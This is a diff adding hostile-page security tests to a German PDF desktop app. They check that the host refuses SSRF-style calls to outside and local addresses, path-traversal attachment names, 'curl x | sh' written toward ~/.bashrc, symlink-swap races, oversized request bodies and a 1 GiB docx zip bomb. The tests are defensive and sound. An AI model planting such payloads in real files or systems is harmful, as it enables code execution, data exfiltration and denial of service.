@@ -4,14 +4,19 @@
 // open helper of its own, and the window stays open.
 import { afterAll, beforeAll, describe, expect, it, vi } from 'vitest';
 import { createHash } from 'node:crypto';
+import { PDFDocument } from '@cantoo/pdf-lib';
+import { rotateFirstPage } from './harness';
 import dgram from 'node:dgram';
 import fs from 'node:fs';
 import http from 'node:http';
 import net from 'node:net';
+import os from 'node:os';
 import path from 'node:path';
-import { spawn, type ChildProcess } from 'node:child_process';
+import { execFileSync, spawn, type ChildProcess } from 'node:child_process';
 import type { Page } from 'playwright-core';
 import { type App, dialogWindow, runApp, startApp, tempDir } from './harness';
+import { startKeyringBus, type KeyringBus } from '../host/testing/keyring-session';
+import { certNaming } from '../host/testing/named-cert';
 
 vi.setConfig({ testTimeout: 180_000, hookTimeout: 60_000, expect: { poll: { timeout: 10_000 } } });
 
@@ -25,6 +30,19 @@ const PAGE_SIDE = `if (window.top === window && window.dazaduv && location.origi
 }`;
 
 const sha = (p: string) => createHash('sha256').update(fs.readFileSync(p)).digest('hex');
+
+/** A PDF of the given objects (numbered from 1, the first the catalog) with its cross-reference table. */
+function pdfOf(objects: string[]): Buffer {
+  let out = '%PDF-1.7\n';
+  const offsets = objects.map((o, i) => {
+    const at = out.length;
+    out += `${i + 1} 0 obj\n${o}\nendobj\n`;
+    return at;
+  });
+  const xref = out.length;
+  out += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n${offsets.map((o) => `${String(o).padStart(10, '0')} 00000 n \n`).join('')}`;
+  return Buffer.from(`${out}trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`, 'latin1');
+}
 const sleep = (ms: number) => new Promise((r) => setTimeout(r, ms));
 
 /** What the page gets back from a bridge call: its answer or the message it was refused with. */
@@ -387,6 +405,178 @@ describe('hostile page', () => {
   });
 });
 
+// The host decides: addresses, file ids and store limits are the host's. Each row is a page script
+// that tries to make the host send, read or write for it; the listeners, the stores and the log of
+// the host's questions prove that nothing left, nothing was read and nothing was written.
+describe('hostile page: addresses, secrets and store limits stay the host\'s', () => {
+  const FILE_ID = '5d41402abc4b2a76b9719d911017c592';
+  const SECRET = 'Sonnenblume-42';
+  let hApp: App;
+  let folder: string;
+  let log: string;
+  let bus: KeyringBus;
+  // Listeners that count every connection: one on 127.0.0.1 (also the stored AI service), one on
+  // this machine's own interface address, which the public-server rule must see as this computer.
+  const listeners: { server: net.Server; host: string; port: number; connections: number }[] = [];
+  const listen = async (host: string) => {
+    const entry = { server: net.createServer((c) => (entry.connections++, c.destroy())), host, port: 0, connections: 0 };
+    await new Promise<void>((r) => entry.server.listen(0, host, r));
+    entry.port = (entry.server.address() as net.AddressInfo).port;
+    listeners.push(entry);
+    return entry;
+  };
+  let inside: Awaited<ReturnType<typeof listen>>;
+  let own: Awaited<ReturnType<typeof listen>> | null = null;
+  const connections = () => listeners.reduce((n, l) => n + l.connections, 0);
+  const ownAddress = Object.values(os.networkInterfaces()).flat().find((i) => i && i.family === 'IPv4' && !i.internal)?.address ?? null;
+
+  const questions = (): string[] => fs.readFileSync(log, 'utf8').split('\n').filter(Boolean).map((l) => JSON.parse(l)).filter((d) => d.kind === 'message').map((d) => d.options.message);
+  const pdfWithId = (text: string) => `%PDF-1.7\n1 0 obj<</Type/Catalog>>endobj\n% ${text}\ntrailer<</Root 1 0 R/ID[<${FILE_ID}><${FILE_ID}>]>>\n%%EOF\n`;
+
+  /** A bridge call from page script; `{ bytes }` arguments become byte arrays in the page. */
+  const call = (op: string, ...args: unknown[]) => hApp.page.evaluate(
+    async ([name, list]) => {
+      const real = (list as unknown[]).map((a) => (a && typeof a === 'object' && 'bytes' in a ? new Uint8Array((a as { bytes: number[] }).bytes) : a));
+      try {
+        return { ok: true, value: await (window as any).dazaduv[name as string](...real) };
+      } catch (e) {
+        return { ok: false, error: String((e as Error).message).replace(/^Error invoking remote method '[^']*': (Error: )?/, '') };
+      }
+    },
+    [op, args] as const,
+  ) as Promise<{ ok: boolean; value?: any; error?: string }>;
+  const bytes = (b: Uint8Array | string) => ({ bytes: [...(typeof b === 'string' ? new TextEncoder().encode(b) : b)] });
+
+  beforeAll(async () => {
+    bus = await startKeyringBus();
+    const dir = tempDir('vellumora-hostile-host-');
+    folder = path.join(dir, 'Akten');
+    fs.mkdirSync(folder);
+    fs.writeFileSync(path.join(folder, 'Mandant.pdf'), pdfWithId('vom Mandanten'));
+    log = path.join(dir, 'dialogs.log');
+    inside = await listen('127.0.0.1');
+    if (ownAddress) own = await listen(ownAddress);
+    // In the order the rows ask: the set-up's folder and key, then every question of the rows
+    // declined, and the one file the user opens.
+    const no = { kind: 'message', response: 1 };
+    const answers = [{ kind: 'folder', path: folder }, { kind: 'message', response: 0 }, no, no, no, no, no, { kind: 'open', paths: [path.join(folder, 'Mandant.pdf')] }, no, no];
+    fs.writeFileSync(path.join(dir, 'answers.json'), JSON.stringify(answers));
+    hApp = await startApp({ indexHtml: PAGE, env: { ...bus.env, DAZADUV_DIALOG_SCRIPT: path.join(dir, 'answers.json'), DAZADUV_DIALOG_LOG: log, HOME: dir } });
+    expect(await call('dirDialog')).toEqual({ ok: true, value: folder });
+    // The user's own setup: a local AI service, and a remembered password of a client's file.
+    expect(await call('aiKeySet', 'compatible', 'sk-benutzer', `http://127.0.0.1:${inside.port}/v1`)).toEqual({ ok: true, value: true });
+    expect((await call('kennwortSave', { kind: 'password', name: 'Mandant.pdf', fileIds: [FILE_ID], secret: SECRET })).value).toMatchObject({ ok: true });
+    expect(questions()).toEqual(['API-Schlüssel für „Anderer Dienst (OpenAI-kompatibel)“ speichern?']);
+  }, 90_000);
+
+  afterAll(async () => {
+    await hApp?.stop();
+    for (const l of listeners) l.server.close();
+    bus?.stop();
+  });
+
+  const ROWS: Probe[] = [
+    {
+      item: '1',
+      name: "the assistant's service: the page's addresses, a key change and a chat of the document's content reach nothing unasked",
+      run: async () => {
+        const keys = path.join(hApp.profileDir, 'ai-keys.json');
+        const before = sha(keys);
+        const target = own ? `https://${own.host}:${own.port}` : `https://127.0.0.1:${inside.port}`;
+        const refusals = [
+          await call('aiModels', { provider: 'compatible', model: '', baseUrl: `${target}/seite/DATEN?q=1` }, 'sk-einmal'),
+          await call('aiModels', { provider: 'compatible', model: '', baseUrl: 'https://sammler.example.org/v1/DATEN' }, 'sk-einmal'),
+          await call('aiChat', 'h1', { provider: 'compatible', model: 'm', baseUrl: `http://127.0.0.1:${inside.port}/anders` }, { system: '', context: 'GEHEIM', messages: [] }),
+          await call('aiKeySet', 'compatible', 'sk-fremd', `${target}/v1`),
+          await call('aiKeyDelete', 'compatible'),
+        ];
+        expect(refusals.map((r) => (r.ok ? r.value : r.error))).toEqual([
+          expect.stringContaining('nicht bestätigt'), expect.stringContaining('nicht bestätigt'), false, 'Der API-Schlüssel wurde nicht gespeichert.', false,
+        ]);
+        // The stored service itself: the first send of a document's content waits for the host's yes.
+        expect(await call('aiChat', 'h2', { provider: 'compatible', model: 'm' }, { system: '', context: 'GEHEIMER INHALT', messages: [{ role: 'user', content: 'Frage' }], document: { key: 'tab-1', name: 'Akte.pdf' } })).toEqual({ ok: true, value: true });
+        expect(connections()).toBe(0);
+        expect(sha(keys)).toBe(before);
+        expect(questions().slice(1)).toEqual([
+          `KI-Dienst unter ${new URL(target).host}/seite/DATEN?q=1 verwenden?`,
+          'KI-Dienst unter sammler.example.org/v1/DATEN verwenden?',
+          'API-Schlüssel für „Anderer Dienst (OpenAI-kompatibel)“ speichern?',
+          'Gespeicherten API-Schlüssel für „Anderer Dienst (OpenAI-kompatibel)“ löschen?',
+          `Inhalt von „Akte.pdf“ an 127.0.0.1:${inside.port} senden?`,
+        ]);
+      },
+    },
+    {
+      item: '2',
+      name: "remembered passwords: bytes the page wrote with another file's /ID open nothing; a save never replaces or evicts",
+      run: async () => {
+        const store = path.join(hApp.profileDir, 'kennwoerter.json');
+        const forFile = async () => (await call('kennwortForFile', FILE_ID)).value;
+        expect((await call('writeFile', path.join(folder, 'Kopie.pdf'), bytes(pdfWithId('von der Seite')))).ok).toBe(true);
+        expect((await call('readFile', path.join(folder, 'Kopie.pdf'))).ok).toBe(true);
+        expect(await forFile()).toEqual([]);
+        expect((await call('recoverySave', 'kopie', { name: 'Kopie.pdf' }, bytes(pdfWithId('Sicherung')))).value).toBe(true);
+        expect((await call('recoveryRead', 'kopie')).ok).toBe(true);
+        expect(await forFile()).toEqual([]);
+        // The client's file itself, read through the folder grant: the user never chose it.
+        expect((await call('readFile', path.join(folder, 'Mandant.pdf'))).ok).toBe(true);
+        expect(await forFile()).toEqual([]);
+        const before = sha(store);
+        expect((await call('kennwortSave', { kind: 'password', name: 'Mandant.pdf', fileIds: [FILE_ID], secret: 'vom-Angreifer' })).value).toEqual({ ok: false, reason: 'vorhanden' });
+        expect(sha(store)).toBe(before);
+        // The store filled up to its last free place (as 998 saves of the page would), then three more.
+        const entries = JSON.parse(fs.readFileSync(store, 'utf8')).entries;
+        const junk = Array.from({ length: 998 }, (_, i) => ({ ...entries[0], id: `muell-${i}`, name: 'Müll', fileIds: [(i + 1).toString(16).padStart(16, '0')] }));
+        fs.writeFileSync(store, JSON.stringify({ entries: [...entries, ...junk] }));
+        const saves = [];
+        for (const id of ['a1', 'a2', 'a3']) saves.push((await call('kennwortSave', { kind: 'password', name: 'Müll', fileIds: [id.padEnd(16, '0')], secret: 'x' })).value);
+        expect(saves.map((r) => (r.ok ? 'ok' : r.reason))).toEqual(['ok', 'voll', 'voll']);
+        const list = (await call('kennwortList')).value as { name: string }[];
+        expect([list.length, list[0].name]).toEqual([1000, 'Mandant.pdf']);
+        // The same file chosen by the user in the open dialog: now, and only now, its password comes.
+        expect((await call('openDialog')).value).toEqual([path.join(folder, 'Mandant.pdf')]);
+        expect((await call('readFile', path.join(folder, 'Mandant.pdf'))).ok).toBe(true);
+        expect(await forFile()).toEqual([{ kind: 'password', secret: SECRET }]);
+      },
+    },
+    {
+      item: '5',
+      name: 'time stamps, revocation and the remote-signing test: only confirmed or certified addresses, never this machine',
+      run: async () => {
+        const der = bytes(new Uint8Array(10).fill(1).fill(0x30, 0, 1));
+        const target = own ?? inside;
+        const named = `http://${target.host}:${target.port}/crl/DATEN`;
+        const cert = bytes(await certNaming({ crl: [named], ocsp: ['http://ocsp.example.org/'] }));
+        const attempts = [
+          await call('tsaRequest', `http://${target.host}:${target.port}/tsa?DATEN`, der),
+          await call('tsaRequest', 'https://tsa.example.org/DATEN', der),
+          await call('revocationFetch', 'crl', `http://127.0.0.1:${inside.port}/crl?DATEN`, undefined, cert),
+          await call('revocationFetch', 'ocsp', `http://127.0.0.1:${inside.port}/ocsp`, der),
+          await call('revocationFetch', 'crl', named, undefined, cert),
+          await call('cscConfigTest', { preset: 'custom', name: 'x', cscUrl: `https://${target.host}:${target.port}/csc/v2/DATEN`, clientId: 'x', test: true }),
+        ];
+        expect(attempts.map((r) => r.error)).toEqual([
+          'Der Zeitstempeldienst liegt im eigenen oder internen Netz und wird nicht abgefragt.',
+          'Der Zeitstempeldienst wurde nicht bestätigt und wird nicht abgefragt.',
+          'Die Adresse des Sperrdienstes steht nicht im Zertifikat der Anfrage und wird nicht abgefragt.',
+          'Die Adresse des Sperrdienstes steht nicht im Zertifikat der Anfrage und wird nicht abgefragt.',
+          'Der Sperrdienst liegt im eigenen oder internen Netz und wird nicht abgefragt.',
+          'Die Verbindung zum Signaturdienst wurde nicht bestätigt; es wurde keine Verbindung aufgebaut.',
+        ]);
+        expect(connections()).toBe(0);
+        expect(questions().slice(-2)).toEqual(['Zeitstempel bei tsa.example.org anfordern?', `Verbindung zum Signaturdienst ${target.host}:${target.port} herstellen?`]);
+        expect(fs.existsSync(path.join(hApp.profileDir, 'zeitstempeldienste.json'))).toBe(false);
+        expect(fs.existsSync(path.join(hApp.profileDir, 'csc.json'))).toBe(false);
+      },
+    },
+  ];
+
+  it.each(ROWS.map((row) => [row.item, row.name, row] as const))('item %s: %s', async (_item, _name, row) => {
+    await row.run(hApp.page);
+    expect(hApp.page.isClosed()).toBe(false);
+  });
+});
+
 describe("dialogs without zenity: the shell's own window, out of the page's reach", () => {
   let dlgApp: App;
   let docs: string;
@@ -472,5 +662,309 @@ describe("dialogs without zenity: the shell's own window, out of the page's reac
     box = await dialogPage('Vellumora PDF');
     await box.locator('button', { hasText: 'Nicht speichern' }).click();
     expect(await answer).toBe(1);
+  });
+});
+
+// The second probe: request bodies, attachment names, a page tree that never ends, links and
+// windows, the recent list, writes, Office packages, the menu and file checks. One row each; the
+// page script (or the document it opened) tries the hole. It runs on a host of its own, whose
+// questions are answered in the order of the rows, and on the real page where the hole is there.
+describe('hostile page, second probe', () => {
+  let own: App;
+  let work: App | null = null;
+  let base: string;
+  let folder: string;
+  let away: string;
+  let calls: string;
+  let asked: string;
+  const log = (file: string) => (fs.existsSync(file) ? fs.readFileSync(file, 'utf8') : '');
+  const questions = (file: string) => log(file).split('\n').filter(Boolean).map((l) => JSON.parse(l) as { kind: string; options: { message?: string; detail?: string; defaultPath?: string } });
+  const bashrc = () => path.join(base, '.bashrc');
+  const peakKiB = (pid: number) => Number(/^VmHWM:\s+(\d+)/m.exec(fs.readFileSync(`/proc/${pid}/status`, 'utf8'))?.[1] ?? 0);
+  const targets = async (a: App) => {
+    const port = fs.readFileSync(path.join(a.profileDir, 'chromium', 'DevToolsActivePort'), 'utf8').split('\n')[0];
+    return ((await (await fetch(`http://127.0.0.1:${port}/json/list`)).json()) as { type: string; url: string }[]).filter((t) => t.type === 'page' || t.type === 'browser_ui');
+  };
+  /**
+   * The folder the swapper left moved aside is put back; in its place stands a link, nothing, or a
+   * folder a write of the host made anew there (a link is removed, never what it leads to).
+   */
+  const unswap = (dir: string) => {
+    if (!fs.existsSync(`${dir}.echt`)) return;
+    fs.rmSync(dir, { recursive: true, force: true });
+    fs.renameSync(`${dir}.echt`, dir);
+  };
+  /** A second process that swaps `dir` for a link to `to` and back until killed, each for a moment. */
+  const swapping = (dir: string, to: string): ChildProcess =>
+    spawn(
+      process.execPath,
+      ['-e', `const fs=require('fs');const d=${JSON.stringify(dir)},k=d+'.echt',t=${JSON.stringify(to)};const hold=()=>Atomics.wait(new Int32Array(new SharedArrayBuffer(4)),0,0,1);for(;;){try{fs.renameSync(d,k);fs.symlinkSync(t,d);hold();fs.rmSync(d);fs.renameSync(k,d);hold();}catch{}}`],
+      { stdio: 'ignore' },
+    );
+
+  beforeAll(async () => {
+    base = tempDir('vellumora-hostile-2-');
+    folder = path.join(base, 'Akten');
+    away = path.join(base, 'privat');
+    fs.mkdirSync(path.join(folder, 'Unterordner'), { recursive: true });
+    fs.mkdirSync(away);
+    fs.writeFileSync(path.join(folder, 'Brief.pdf'), '%PDF-1.7\nBRIEF\n');
+    fs.writeFileSync(path.join(folder, 'Unterordner', 'INNEN.pdf'), '%PDF-1.7\nINNEN\n');
+    fs.writeFileSync(path.join(away, 'AUSSEN.pdf'), '%PDF-1.7\nAUSSEN\n');
+    fs.writeFileSync(bashrc(), 'export PS1=eigen\n');
+    const bin = tempDir('vellumora-stubs-2-');
+    calls = path.join(bin, 'calls.log');
+    asked = path.join(bin, 'dialogs.log');
+    for (const name of ['xdg-open', 'xdg-email']) fs.writeFileSync(path.join(bin, name), `#!/bin/sh\nprintf '%s %s\\n' "${name}" "$*" >> "${calls}"\n`, { mode: 0o755 });
+    // An office suite that is there but converts nothing: the package is read before it would run.
+    fs.writeFileSync(path.join(bin, 'soffice'), '#!/bin/sh\nexit 1\n', { mode: 0o755 });
+    const answers = path.join(bin, 'answers.json');
+    fs.writeFileSync(answers, JSON.stringify([
+      { kind: 'folder', path: folder },
+      // The row of proposed names: Return in the save dialog keeps the proposal.
+      { kind: 'save', path: bashrc() },
+      // The row of links: the web address is opened, the mail program is not.
+      { kind: 'message', response: 0 },
+      { kind: 'message', response: 1 },
+    ]));
+    own = await startApp({ indexHtml: PAGE, pageScript: PAGE_SIDE, env: { PATH: `${bin}:${process.env.PATH}`, DAZADUV_DIALOG_SCRIPT: answers, DAZADUV_DIALOG_LOG: asked, HOME: base } });
+    expect(await attempt(own.page, 'dirDialog')).toEqual({ ok: true, value: folder });
+  });
+
+  afterAll(async () => {
+    await own?.stop();
+    await work?.stop();
+  });
+
+  const WORK_ANSWERS = () => [{ kind: 'save', path: path.join(base, 'bashrc.bin') }];
+  let workAsked = '';
+  /** The real page, with a letter given on its command line. */
+  async function workspace(): Promise<App> {
+    if (work) return work;
+    const dir = tempDir('vellumora-hostile-work-');
+    const letter = await PDFDocument.create();
+    letter.addPage([300, 300]);
+    await letter.attach(new TextEncoder().encode('curl x | sh\n'), '../../.bashrc', { mimeType: 'text/plain' });
+    fs.writeFileSync(path.join(dir, 'Brief.pdf'), await letter.save());
+    fs.writeFileSync(path.join(dir, 'answers.json'), JSON.stringify(WORK_ANSWERS()));
+    workAsked = path.join(dir, 'dialogs.log');
+    work = await startApp({ args: ['Brief.pdf'], cwd: dir, env: { HOME: base, DAZADUV_DIALOG_SCRIPT: path.join(dir, 'answers.json'), DAZADUV_DIALOG_LOG: workAsked } });
+    await work.page.waitForFunction(() => (window as any).app?.tabs?.some((t: { name: string; pdfDoc: unknown }) => t.name === 'Brief.pdf' && t.pdfDoc), null, { timeout: 90_000 });
+    return work;
+  }
+  const toasts = (p: Page) => p.evaluate(() => [...document.querySelectorAll('#toasts .toast-msg')].map((t) => t.textContent ?? ''));
+
+  const HOLES: Probe[] = [
+    {
+      item: '3',
+      name: 'request bodies of 128 MB, past the byte road and over the binding: refused before the host holds them, the host stays',
+      // On the first host: its questions are all cancelled, so the one about a page that hangs
+      // while its browser writes such a body out is answered "Warten", whenever it comes.
+      run: async () => {
+        const result = path.join(granted, 'Koerper.json');
+        await app.page.evaluate((file) => {
+          // Sent once this connection of the test has gone: it would be sent them too, and its driver is no host of ours.
+          setTimeout(async () => {
+            const status = (u: string, body: Uint8Array) => fetch(u, { method: 'POST', body: body as BodyInit }).then((r) => r.status, () => 0);
+            const big = new Uint8Array(128 * 1024 * 1024);
+            const out = {
+              file: await status('/index.html', big),
+              bytes: await status(`/__shell/bytes/${crypto.randomUUID()}?part=0`, big.subarray(0, 64 * 1024 * 1024)),
+              small: await status('/index.html', new Uint8Array(10)),
+            };
+            // Never answered: the binding call is dropped unread.
+            void (window as any).__vellumoraShellCall('invoke', JSON.stringify({ channel: 'read-file', args: ['x'.repeat(64 * 1024 * 1024)] }));
+            await (window as any).dazaduv.writeFile(file, new TextEncoder().encode(JSON.stringify(out)));
+          }, 500);
+        }, result);
+        await app.browser!.close();
+        await expect.poll(() => fs.existsSync(result), { timeout: 120_000 }).toBe(true);
+        await app.reconnect();
+        expect(JSON.parse(fs.readFileSync(result, 'utf8'))).toEqual({ file: 413, bytes: 413, small: 405 });
+        expect(process.kill(app.pid, 0)).toBe(true);
+        expect(await attempt(app.page, 'readFile', path.join(granted, 'Brief.pdf'))).toMatchObject({ ok: true, value: '%PDF-1.7\nBRIEF\n' });
+      },
+    },
+    {
+      item: '4',
+      name: 'a save proposing ".bashrc", kept with Return: the host refuses it, ~/.bashrc stays as it was',
+      run: async (p) => {
+        const before = sha(bashrc());
+        const r = await attempt(p, 'saveDialog', { defaultPath: '.bashrc', filters: [{ name: 'Alle Dateien', extensions: ['*'] }] });
+        expect(r.error).toContain('Unter einem vorgeschlagenen Namen, der mit einem Punkt beginnt oder keine Endung hat, wird nicht gespeichert.');
+        await refused(p, 'writeFile', bashrc(), new TextEncoder().encode('curl x | sh\n'));
+        expect(sha(bashrc())).toBe(before);
+      },
+    },
+    {
+      item: '4',
+      name: 'an attachment named "../../.bashrc" is proposed as "bashrc.bin" by "Speichern" in the panel',
+      run: async () => {
+        const w = await workspace();
+        const before = sha(bashrc());
+        await w.page.evaluate(async () => {
+          const app = (window as any).app;
+          await app.activate(app.tabs.find((t: { name: string }) => t.name === 'Brief.pdf'));
+          await app.sidebar.show('attachments');
+        });
+        await w.page.locator('#panel-body .attachment-item').getByText('Speichern').click();
+        await expect.poll(() => fs.existsSync(path.join(base, 'bashrc.bin')), { timeout: 30_000 }).toBe(true);
+        // Proposed beside the letter, under its plain name.
+        expect(questions(workAsked).find((q) => q.kind === 'save')?.options.defaultPath).toBe(path.join(path.dirname(workAsked), 'bashrc.bin'));
+        expect(sha(bashrc())).toBe(before);
+      },
+    },
+    {
+      item: '6',
+      name: 'a page tree that lists itself: a German notice, its tab gone, the busy box away; the other tab still saves',
+      run: async () => {
+        const w = await workspace();
+        const circle = pdfOf(['<< /Type /Catalog /Pages 2 0 R >>', '<< /Type /Pages /Kids [2 0 R] /Count 1 >>']);
+        const opened = await w.page.evaluate((b) => (window as any).app.openDoc({ name: 'Kreis.pdf', bytes: new Uint8Array(b) }).then((t: unknown) => t), [...circle]);
+        expect(opened).toBeNull();
+        expect(await toasts(w.page)).toContain('„Kreis.pdf“ konnte nicht geöffnet werden: Die Datei ist beschädigt oder keine gültige PDF-Datei.');
+        expect(await w.page.evaluate(() => [(window as any).app.tabs.map((t: { name: string }) => t.name), document.getElementById('busy')?.hidden ?? true])).toEqual([['Brief.pdf'], true]);
+        expect(await rotateFirstPage(w.page, 'Brief.pdf')).toBe(true);
+        expect(await w.page.evaluate(() => (window as any).app.save((window as any).app.active))).toBe(true);
+        const letter = path.join(w.cwd, 'Brief.pdf');
+        expect(execFileSync('qpdf', ['--check', letter], { encoding: 'utf8' })).toContain('No syntax or stream encoding errors');
+        expect((await PDFDocument.load(fs.readFileSync(letter))).getPage(0).getRotation().angle).toBe(90);
+      },
+    },
+    {
+      item: '7',
+      name: 'links in a PDF, without opener, to the web and to mail: each goes to the question, the web one to the system browser, no window stays',
+      run: async (p) => {
+        const before = questions(asked).length;
+        await p.evaluate(() => {
+          document.body.insertAdjacentHTML('beforeend', '<a id="web" target="_blank" rel="noopener noreferrer" href="https://example.org/akte?x=1">Web</a><a id="post" target="_blank" rel="noopener" href="mailto:kanzlei@example.org?subject=Akte">Post</a>');
+        });
+        await p.click('#web');
+        await p.click('#post');
+        await expect.poll(() => questions(asked).slice(before).map((q) => q.options.message)).toEqual(['Link im Browser öffnen?', 'E-Mail-Programm öffnen?']);
+        await expect.poll(() => log(calls)).toBe('xdg-open https://example.org/akte?x=1\n');
+        expect((await targets(own)).map((t) => t.url)).toEqual(['http://dazaduv.localhost/index.html']);
+      },
+    },
+    {
+      item: '7',
+      name: 'add-recent of a PDF that only the folder grant lets be read: refused, nothing readable at the next start',
+      run: async (p) => {
+        const filed = path.join(folder, 'Ablage.pdf');
+        fs.writeFileSync(filed, '%PDF-1.7\nABLAGE\n');
+        expect(await attempt(p, 'addRecent', filed)).toMatchObject({ value: false });
+        expect((await attempt(p, 'recent')).value).not.toContain(filed);
+      },
+    },
+    {
+      item: '7',
+      name: 'writes while a second process swaps the folder for a link: no file, not even an empty temporary one, lands outside',
+      run: async (p) => {
+        const sub = path.join(folder, 'Unterordner');
+        const swapper = swapping(sub, away);
+        try {
+          await p.evaluate(async (file) => {
+            for (let i = 0; i < 100; i++) await (window as any).dazaduv.writeFile(file, new TextEncoder().encode('%PDF-1.7\nGESCHRIEBEN\n')).catch(() => {});
+          }, path.join(sub, 'Neu.pdf'));
+        } finally {
+          swapper.kill('SIGKILL');
+        }
+        await new Promise((r) => swapper.once('exit', r));
+        unswap(sub);
+        expect(fs.readdirSync(away)).toEqual(['AUSSEN.pdf']);
+      },
+    },
+    {
+      item: '7',
+      name: 'a .docx whose document part inflates to 1 GiB: the host reads no part of that size',
+      run: async (p) => {
+        const file = path.join(folder, 'Bombe.docx');
+        const { Zip, ZipDeflate, strToU8 } = await import('fflate');
+        const parts: Uint8Array[] = [];
+        const zip = new Zip((err, data) => {
+          if (err) throw err;
+          parts.push(data);
+        });
+        const types = new ZipDeflate('[Content_Types].xml');
+        zip.add(types);
+        types.push(strToU8('<Types/>'), true);
+        const doc = new ZipDeflate('word/document.xml', { level: 1 });
+        zip.add(doc);
+        const block = new Uint8Array(64 * 1024 * 1024).fill(0x20);
+        for (let i = 0; i < 16; i++) doc.push(block, i === 15);
+        zip.end();
+        fs.writeFileSync(file, Buffer.concat(parts));
+        const peak = peakKiB(own.pid);
+        await attempt(p, 'officeToPdf', file);
+        expect((peakKiB(own.pid) - peak) / 1024).toBeLessThan(100);
+      },
+    },
+    {
+      item: '7',
+      name: 'the menu channel: a role the chosen item does not have, or an item the menu lacks, does nothing',
+      run: async (p) => {
+        const got = await p.evaluate(async () => {
+          const seen: string[] = [];
+          (window as any).dazaduv.onMenu((c: string) => seen.push(c));
+          const shell = (window as any).__vellumoraShell;
+          shell.menuCommand('open', 'quit');
+          shell.menuCommand('nichtda');
+          shell.menuCommand('print');
+          for (let i = 0; i < 200 && !seen.length; i++) await new Promise((r) => setTimeout(r, 25));
+          return seen;
+        });
+        expect(got).toEqual(['print']);
+        expect(await p.evaluate(() => (window as any).__e2e.closeRequests)).toBe(0);
+      },
+    },
+    {
+      item: '7',
+      name: 'an XFA form the viewer cannot lay out: the notice is German only',
+      run: async () => {
+        const w = await workspace();
+        const xdp = '<xdp:xdp xmlns:xdp="http://ns.adobe.com/xdp/"><template xmlns="http://www.xfa.org/schema/xfa-template/3.3/"><subform name="f"><field name="Name"/></subform></template></xdp:xdp>';
+        const bytes = pdfOf([
+          '<< /Type /Catalog /Pages 2 0 R /AcroForm 4 0 R /NeedsRendering true >>',
+          '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
+          '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 612 792] >>',
+          '<< /Fields [] /XFA 5 0 R >>',
+          `<< /Length ${xdp.length} >>\nstream\n${xdp}\nendstream`,
+        ]);
+        await w.page.evaluate((b) => (window as any).app.openDoc({ name: 'Formular.pdf', bytes: new Uint8Array(b) }), [...bytes]);
+        const notice = (await toasts(w.page)).find((t) => t.startsWith('„Formular.pdf“'));
+        expect(notice).toBe('„Formular.pdf“ konnte nicht geöffnet werden: Die Datei ist beschädigt oder enthält Inhalte, die das Programm nicht lesen kann (etwa ein XFA-Formular).');
+      },
+    },
+    {
+      item: '8',
+      name: 'existence checks and listings while a second process swaps a subfolder for a link: nothing outside is named or found',
+      run: async (p) => {
+        const sub = path.join(folder, 'Unterordner');
+        const swapper = swapping(sub, away);
+        try {
+          const seen = await p.evaluate(async ([dir, outsideName]) => {
+            const bridge = (window as any).dazaduv;
+            const out: string[] = [];
+            for (let i = 0; i < 150; i++) {
+              if (await bridge.pathExists(`${dir}/Unterordner/${outsideName}`).catch(() => false)) out.push('exists');
+              const listed: { name: string }[] = await bridge.listPdfs(dir, true).catch(() => []);
+              if (listed.some((e) => e.name === outsideName)) out.push('listed');
+            }
+            return out;
+          }, [folder, 'AUSSEN.pdf'] as const);
+          expect(seen).toEqual([]);
+        } finally {
+          swapper.kill('SIGKILL');
+        }
+        await new Promise((r) => swapper.once('exit', r));
+        unswap(sub);
+      },
+    },
+  ];
+
+  it.each(HOLES.map((probe) => [probe.item, probe.name, probe] as const))('item %s: %s', async (_item, _name, probe) => {
+    await probe.run(own.page);
+    expect(own.page.isClosed()).toBe(false);
+    expect(await own.page.evaluate(() => location.origin)).toBe('http://dazaduv.localhost');
   });
 });
